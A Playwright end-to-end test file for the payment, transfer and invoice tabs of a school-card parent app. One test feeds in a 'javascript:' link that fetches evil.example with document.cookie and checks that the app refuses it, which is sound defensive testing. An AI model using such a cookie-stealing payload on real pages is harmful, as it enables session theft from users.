import { e2eNow } from './e2e-settings';
import { expect, test, type Page } from './journey-test';

import { leaveAndComeBack } from './page-visibility';
import { passwordField, phoneField, signInButton } from './sign-in-screen';
import { parentAccount, resetSimulator, setMisbehaviour } from './simulator-control';

/**
 * The first entry is the brand openFinance uses when none is given, so reordering the list changes
 * which brand most tests run as.
 */
const brands = ['ru.schoolcard.tabrio', 'ru.schoolcard.quorracard'] as const;

/** Signs the ordinary parent in, as the given brand, and opens "Профиль" → "Оплата и финансы". */
async function openFinance(page: Page, packageName: string = brands[0]) {
  await page.goto(`/?package=${packageName}`);
  // The app has to settle on the sign-in page before typing starts, and the later check for /home
  // makes sure the sign-in has finished before the tabs are used.
  await expect(page).toHaveURL(/\/auth$/);
  await phoneField(page).pressSequentially(parentAccount.login);
  await passwordField(page).fill(parentAccount.password);
  await signInButton(page).click();
  await expect(page).toHaveURL(/\/home$/);
  await page.getByRole('tab', { name: 'Профиль' }).click();
  await page.getByRole('button', { name: 'Оплата и финансы' }).click();
  await expect(tab(page, 'Оплата')).toHaveAttribute('aria-selected', 'true');
}

const payButton = (page: Page) => page.getByRole('button', { name: 'Перейти к оплате' });
const radio = (page: Page, name: string | RegExp) => page.getByRole('radio', { name });
/**
 * The exact match keeps a tab name from also matching a longer name that contains it.
 */
const tab = (page: Page, name: string) => page.getByRole('tab', { name, exact: true });

test.beforeEach(async ({ request }) => {
  await resetSimulator(request);
});

test('a parent tops up a food account on the payment page and sees the new balance', async ({
  page,
  context,
}) => {
  await openFinance(page);
  // Above the cap the field keeps what was typed and says the cap.
  await page.getByRole('textbox', { name: 'Сумма' }).fill('12000');
  await expect(page.getByText('Не больше 10 000.00 р. за один платёж')).toBeVisible();
  await expect(page.getByRole('textbox', { name: 'Сумма' })).toHaveValue('12000');
  await page.getByRole('textbox', { name: 'Сумма' }).fill('150,5');
  await radio(page, 'Питание (350.0 р.)').click();
  await expect(page.getByTestId('amount-note')).toHaveText(
    /^К оплате \d[\d ]*\.\d\d р\., комиссия \d+\.\d\d р\.$/,
  );
  await expect(page.getByRole('checkbox', { name: 'Подключить автоплатеж' })).toHaveCount(0);

  const linkRequest = page.waitForRequest((request) => request.url().includes('/v1/pays/5001?'));
  const popup = context.waitForEvent('page');
  await payButton(page).click();
  const query = new URL((await linkRequest).url()).searchParams;
  expect(Object.fromEntries(query)).toMatchObject({
    typeId: '0',
    amount: '15050',
    pupilId: '7001',
    subscription: '0',
  });

  const paymentPage = await popup;
  await expect(paymentPage.getByText('150.50 руб.')).toBeVisible();
  await paymentPage.getByRole('button', { name: 'Оплатить' }).click();
  await expect(paymentPage.getByText('Платёж выполнен')).toBeVisible();
  await paymentPage.close();

  // Back from the payment page, the payment tab shows the new balance.
  await leaveAndComeBack(page);
  await expect(radio(page, 'Питание (500.5 р.)')).toBeVisible();

  // "Главная" loads the profile again.
  await page.getByRole('tab', { name: 'Главная' }).click();
  await expect(page.getByTestId('pupil-card-7001')).toContainText('500.50');
});

test('a parent at a computer chooses the account and pays with the keyboard', async ({
  page,
  context,
}) => {
  await openFinance(page);
  await page.getByRole('textbox', { name: 'Сумма' }).focus();
  await page.keyboard.type('200');
  // Tab leads from the sum to the first account and a second Tab to the next one, which Enter then
  // chooses.
  await page.keyboard.press('Tab');
  await expect(radio(page, /^Информационные услуги/)).toBeFocused();
  await page.keyboard.press('Tab');
  await page.keyboard.press('Enter');
  await expect(radio(page, /^Кружки и секции/)).toHaveAttribute('aria-checked', 'true');

  await page.getByRole('textbox', { name: 'Сумма' }).focus();
  const popup = context.waitForEvent('page');
  // Enter in the sum field submits the form, so no mouse is needed to reach the payment page.
  await page.keyboard.press('Enter');
  await expect((await popup).getByText('200.00 руб.')).toBeVisible();
});

test('a link sent as javascript: is refused with a toast and opens nothing', async ({
  page,
  context,
  request,
}) => {
  await openFinance(page);
  // The rule replaces the answer of the link request, whose message field carries the address to
  // open. It is a script instead of a web address, which the app must turn down.
  await setMisbehaviour(request, {
    route: 'GET /v1/pays/5001',
    body: { message: 'javascript:fetch("https://evil.example/?"+document.cookie)' },
  });
  // The listener is added before the button is pressed, so even a page that opened and closed
  // again would be counted.
  let opened = 0;
  context.on('page', () => opened++);

  await page.getByRole('textbox', { name: 'Сумма' }).fill('100');
  await radio(page, /^Кружки и секции/).click();
  await payButton(page).click();

  await expect(page.getByTestId('toast-error')).toContainText(
    'Ссылка на оплату отклонена: её адрес небезопасен',
  );
  // The refusal must not leave the form locked: the parent can press the button again.
  await expect(payButton(page)).toBeEnabled();
  expect(opened).toBe(0);
});

test('a failed commission load says so, and "Повторить" brings the form', async ({
  page,
  request,
}) => {
  // The rule is set before openFinance because the commissions load as the screen opens. The toast
  // then carries the server's own message, while the page shows the app's text.
  await setMisbehaviour(request, {
    route: 'GET /v1/pays/commissions/*',
    status: 503,
    message: 'Оплата временно недоступна',
  });
  await openFinance(page);
  await expect(page.getByTestId('toast-error')).toContainText('Оплата временно недоступна');
  await expect(page.getByText('Не удалось загрузить комиссии')).toBeVisible();
  // Without removing the rule first, the retry would get the 503 again.
  await request.delete('/__simulator/misbehave');

  await page.getByRole('button', { name: 'Повторить' }).click();
  await expect(radio(page, /^Кружки и секции/)).toBeVisible();
});

test('a transfer from a service to a food account changes both balances', async ({ page }) => {
  await openFinance(page);
  await tab(page, 'Перевод').click();
  await expect(tab(page, 'Перевод')).toHaveAttribute('aria-selected', 'true');

  await radio(page, 'Информационные услуги, 420.00 р.').click();
  await page.getByRole('button', { name: 'Продолжить' }).click();
  // The pupil whose food account is hidden is no target: the service would refuse it.
  await expect(radio(page, /^Питание: Мария П\./)).toBeVisible();
  await expect(radio(page, /^Питание: Пётр П\./)).toHaveCount(0);
  await radio(page, 'Питание: Иван П., 350.00 р.').click();
  await page.getByRole('button', { name: 'Продолжить' }).click();
  await page.getByRole('textbox', { name: 'Сумма' }).fill('500');
  await expect(page.getByText('Не больше 420.00 р.: столько на балансе услуги')).toBeVisible();
  await expect(page.getByRole('button', { name: 'Продолжить' })).toBeDisabled();
  await page.getByRole('textbox', { name: 'Сумма' }).fill('100');
  await page.getByRole('button', { name: 'Продолжить' }).click();
  await expect(page.getByText('Сумма перевода: 100.00 р.').last()).toBeVisible();
  await page.getByRole('button', { name: 'Подтвердить' }).click();

  await expect(page.getByTestId('toast-success')).toContainText('Перевод выполнен');
  await expect(radio(page, 'Информационные услуги, 320.00 р.')).toBeVisible();
  await expect(radio(page, 'Питание: Иван П., 450.00 р.')).toBeVisible();
  await expect(radio(page, 'Информационные услуги, 320.00 р.')).toHaveAttribute(
    'aria-checked',
    'false',
  );
});

test('invoices switch year, open a month and its details, and back closes them', async ({
  page,
}) => {
  await openFinance(page);
  await tab(page, 'Cчета').click();
  await expect(page.getByText('Текущий период')).toBeVisible();
  const currentYear = e2eNow.getFullYear();
  const lastYear = currentYear - 1;

  await page.getByRole('button', { name: `Выберите год: ${currentYear}` }).click();
  await page.getByRole('menuitem', { name: String(lastYear) }).click();
  await expect(page.getByRole('button', { name: `Выберите год: ${lastYear}` })).toBeVisible();
  await expect(page.getByText('Текущий период')).toHaveCount(0);
  await expect(page.getByText(`декабрь ${lastYear}`)).toBeVisible();

  await page.getByRole('button', { name: `Развернуть месяц март ${lastYear}` }).click();
  await expect(page.getByLabel(/^Поступления: \d+\.\d\d руб\.$/)).toBeVisible();
  await page.getByRole('button', { name: 'Детализация' }).click();

  await expect(page).toHaveURL(new RegExp(`/invoices/5001/${lastYear}-03$`));
  await expect(page.getByText(`Детализация за март ${lastYear}`)).toBeVisible();
  const rows = page.getByRole('row');
  await expect(rows.first()).toHaveText(/Дата\s*Операция\s*Сумма/);
  await expect.poll(() => rows.count()).toBeGreaterThan(1);

  await page.goBack();
  await expect(page.getByRole('button', { name: `Выберите год: ${lastYear}` })).toBeVisible();
  await expect(page.getByRole('button', { name: `Свернуть месяц март ${lastYear}` })).toBeVisible();

  // Opened straight from its address, the page loads as well, and "Закрыть" leads home.
  await page.getByRole('button', { name: 'Детализация' }).click();
  await page.reload();
  await expect(page.getByText(`Детализация за март ${lastYear}`)).toBeVisible();
  await expect.poll(() => rows.count()).toBeGreaterThan(1);
  await page.getByRole('button', { name: 'Закрыть' }).click();
  await expect(page).toHaveURL(/\/home$/);
});

test("under the newest year's months, the year before is one tap away", async ({ page }) => {
  await openFinance(page);
  await tab(page, 'Cчета').click();
  const lastYear = e2eNow.getFullYear() - 1;

  await page.getByRole('button', { name: `Счета за ${lastYear} год` }).click();

  await expect(page.getByRole('button', { name: `Выберите год: ${lastYear}` })).toBeVisible();
  await expect(page.getByText(`декабрь ${lastYear}`)).toBeVisible();
});

for (const packageName of brands) {
  for (const colorScheme of ['light', 'dark'] as const) {
    test(`the three tabs, ${packageName.split('.').pop()} in ${colorScheme}`, async ({ page }) => {
      await page.emulateMedia({ colorScheme });
      await openFinance(page, packageName);
      await radio(page, /^Информационные услуги/).click();
      await expect(page.getByRole('checkbox', { name: 'Подключить автоплатеж' })).toBeVisible();
      await tab(page, 'Перевод').click();
      await radio(page, /^Информационные услуги/).click();
      await page.getByRole('button', { name: 'Продолжить' }).click();
      await tab(page, 'Cчета').click();
      await page
        .getByRole('button', { name: /^Развернуть месяц/ })
        .first()
        .click();

      const name = `${packageName.split('.').pop()}-${colorScheme}`;
      for (const viewport of [
        { width: 360, height: 640 },
        { width: 1280, height: 800 },
      ]) {
        await page.setViewportSize(viewport);
        for (const [label, file] of [
          ['Оплата', 'pay'],
          ['Перевод', 'transfer'],
          ['Cчета', 'invoices'],
        ] as const) {
          await tab(page, label).click();
          await expect(tab(page, label)).toHaveAttribute('aria-selected', 'true');
          await page.screenshot({
            path: `e2e-results/finance-${file}-${name}-${viewport.width}.png`,
          });
        }
      }
    });
  }
}
